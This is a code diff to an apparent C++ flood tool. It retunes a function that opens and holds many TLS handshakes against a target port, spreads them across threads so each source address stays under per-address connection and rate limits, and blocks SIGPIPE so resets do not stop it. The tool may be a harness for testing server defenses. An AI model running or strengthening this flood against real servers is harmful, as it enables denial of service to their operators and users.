@@ -1,6 +1,7 @@
 #include "floods.h"
 
 #include <openssl/err.h>
+#include <signal.h>
 #include <sys/socket.h>
 
 #include <vector>
@@ -40,10 +41,16 @@ void FloodHellos(const Attacker& attacker) {
 }
 
 void HoldTlsHandshakes(const Attacker& attacker) {
-  constexpr std::size_t most = 480;  // Within an address's connections.
-  constexpr auto dialEvery = 30ms;   // Near an address's rate of new connections.
+  // Each of four threads of an address: in all, within its connections and near its rate of new ones.
+  constexpr std::size_t most = 120;
+  constexpr auto dialEvery = 120ms;
   constexpr auto building = 15s;
   constexpr auto silence = 2s;
+  // The TLS library writes without asking to be spared the signal of a connection that the server has reset.
+  sigset_t broken;
+  sigemptyset(&broken);
+  sigaddset(&broken, SIGPIPE);
+  pthread_sigmask(SIG_BLOCK, &broken, nullptr);
   const std::string hello = tools::ClientHello();
   const std::unique_ptr<SSL_CTX, decltype(&SSL_CTX_free)> context(SSL_CTX_new(TLS_client_method()), &SSL_CTX_free);
   struct Held {
@@ -56,9 +63,11 @@ void HoldTlsHandshakes(const Attacker& attacker) {
     CloseSocket(line.socket);
   };
   while (attacker.Going()) {
-    for (const auto end = std::chrono::steady_clock::now() + building;
-         held.size() < most && std::chrono::steady_clock::now() < end && attacker.Going();) {
-      attacker.Pause(dialEvery);
+    using Clock = std::chrono::steady_clock;
+    const auto start = Clock::now();
+    for (auto due = start; held.size() < most && Clock::now() < start + building && attacker.Going();
+         due += dialEvery) {
+      attacker.Pause(std::chrono::duration_cast<std::chrono::milliseconds>(due - Clock::now()));
       const int socket = Dial(attacker.source, attacker.port, 1s);
       if (socket < 0) continue;
       Held& line = held.emplace_back(socket);
